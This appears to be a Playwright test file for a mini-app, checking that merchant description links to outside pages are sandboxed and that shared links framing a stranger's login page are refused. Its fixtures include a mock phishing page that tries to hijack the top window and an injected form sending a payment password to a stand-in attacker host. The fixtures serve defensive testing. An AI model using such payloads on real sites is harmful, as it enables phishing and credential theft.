// Outside pages stay outside. A merchant's goods description links to a provider page and to a
// stranger's: each tap opens the web-page container, the provider page with the device
// delegated, the stranger's sandboxed with nothing delegated and unable to move the app. A
// shared link that frames a stranger's login page under the app's bar opens nothing.
import type { Page } from '@playwright/test'
import { test, expect, openApp, signInFromEarlierRun } from '../fixtures'

const GOODS = 'pages/goods/goods_details/index'
const CONTAINER = 'pages/users/web_page/index'
const THIRD = 'pages/thirdWebPage/index'
const CHAT_WEB = 'TUIKit/components/TUIChat/web-view'
const PROVIDER = 'https://hospital.muhe.mock'
const STRANGER = 'https://evil.example'

// A stranger's page that tries to take the app's window the moment it runs.
const STRANGER_PAGE = `<!doctype html><meta charset="utf-8"><title>登录</title><p id="phish">请输入手机号</p>
<script>try { top.location.href = '${STRANGER}/took-the-app' } catch (e) { document.body.dataset.refused = '1' }</script>`
const PROVIDER_PAGE = '<!doctype html><meta charset="utf-8"><title>规则</title><p id="rules">活动规则</p>'

const top = (page: Page, r: string) => page.locator(`.muhe-page[data-route="${r}"]`).last()
const routes = (page: Page): Promise<string[]> => page.evaluate(() => (window as any).__muhe.getCurrentPages().map((p: any) => p.route))

test.beforeEach(async ({ page }) => {
  await page.route(`${STRANGER}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: STRANGER_PAGE }))
  await page.route(`${PROVIDER}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: PROVIDER_PAGE }))
})

test('links in a goods description open in the container, a stranger framed without the device', async ({ page }) => {
  await openApp(page)
  await signInFromEarlierRun(page)
  await page.evaluate((url) => (window as any).__muhe.navigateTo({ url }), `/${GOODS}?id=301`)
  const goods = top(page, GOODS)
  await expect(goods.locator('[data-description]')).toContainText('纯棉')

  // The merchant's description as the gateway hands it over, with two links and a form.
  await page.evaluate(
    ([provider, stranger]) => {
      const vm = (window as any).__muhe.getCurrentPages().at(-1).$vm
      vm.productInfo = {
        ...vm.productInfo,
        content:
        `<p>详见<a href="${provider}/rules" target="_top">规则详情</a>，或<a href="${stranger}/phish">领取红包</a></p>` +
        `<form action="${stranger}/steal"><input name="pwd" placeholder="支付密码"></form>`,
      }
    },
    [PROVIDER, STRANGER],
  )
  const description = goods.locator('[data-description]')
  await expect(description.getByText('规则详情')).toBeVisible()
  await expect(description.locator('form, input')).toHaveCount(0)
  expect(await description.locator('a').first().getAttribute('target')).toBeNull()
  const appAddress = page.url().split('#')[0]

  // The provider's page: in the container, the device delegated, no sandbox.
  await description.getByText('规则详情').click()
  await expect.poll(async () => (await routes(page)).slice(-2)).toEqual([GOODS, CONTAINER])
  const providerFrame = top(page, CONTAINER).locator('iframe')
  await expect(providerFrame).toHaveAttribute('src', `${PROVIDER}/rules`)
  await expect(providerFrame).toHaveAttribute('allow', /camera; microphone; geolocation/)
  expect(await providerFrame.getAttribute('sandbox')).toBeNull()
  await expect(page.frameLocator(`.muhe-page[data-route="${CONTAINER}"] iframe`).locator('#rules')).toHaveText('活动规则')
  await page.evaluate(() => (window as any).__muhe.navigateBack({ delta: 1 }))
  await expect.poll(async () => (await routes(page)).at(-1)).toBe(GOODS)

  // The stranger's page: in the container too (the link is the gateway's), sandboxed, nothing delegated.
  await description.getByText('领取红包').click()
  await expect.poll(async () => (await routes(page)).at(-1)).toBe(CONTAINER)
  const strangerFrame = top(page, CONTAINER).locator('iframe')
  await expect(strangerFrame).toHaveAttribute('src', `${STRANGER}/phish`)
  await expect(strangerFrame).toHaveAttribute('sandbox', /allow-scripts/)
  expect(await strangerFrame.getAttribute('sandbox')).not.toMatch(/allow-top-navigation|allow-popups-to-escape-sandbox/)
  expect(await strangerFrame.getAttribute('allow')).toBe('')
  const stranger = page.frameLocator(`.muhe-page[data-route="${CONTAINER}"] iframe`)
  await expect(stranger.locator('#phish')).toBeVisible()
  await expect(stranger.locator('body[data-refused="1"]')).toHaveCount(1)
  // Its attempt on the top window changed nothing: the app is where it was.
  expect(page.url().split('#')[0]).toBe(appAddress)
  expect(await page.evaluate(() => document.querySelector('#app') !== null)).toBe(true)
  await page.screenshot({ path: '/tmp/outside-pages-stranger.png' })
})

test('a shared link framing a stranger under the app bar opens nothing', async ({ page }) => {
  const login = encodeURIComponent(`${STRANGER}/login`)
  const title = encodeURIComponent('沐禾健康会员登录')
  for (const [route, query] of [
    [THIRD, `webUrl=${login}&webTitle=${title}`],
    [CONTAINER, `webUel=${login}`],
    [CHAT_WEB, `url=${login}`],
  ] as const) {
    await openApp(page, `/#/${route}?${query}`)
    const shown = top(page, route)
    await expect(shown.locator('[data-web-address-refused]')).toContainText('无法打开该页面')
    await expect(shown.locator('iframe')).toHaveCount(0)
    await expect(page.locator('.muhe-titlebar__title', { hasText: '沐禾健康会员登录' })).toHaveCount(0)
    expect(page.frames().some((f) => f.url().startsWith(STRANGER))).toBe(false)
    if (route === THIRD) await page.screenshot({ path: '/tmp/outside-pages-refused.png' })
  }

  // The same link of a provider's page opens.
  await openApp(page, `/#/${THIRD}?webUrl=${encodeURIComponent(`${PROVIDER}/rules`)}&webTitle=${encodeURIComponent('活动规则')}`)
  await expect(top(page, THIRD).locator('iframe')).toHaveAttribute('src', `${PROVIDER}/rules`)
})
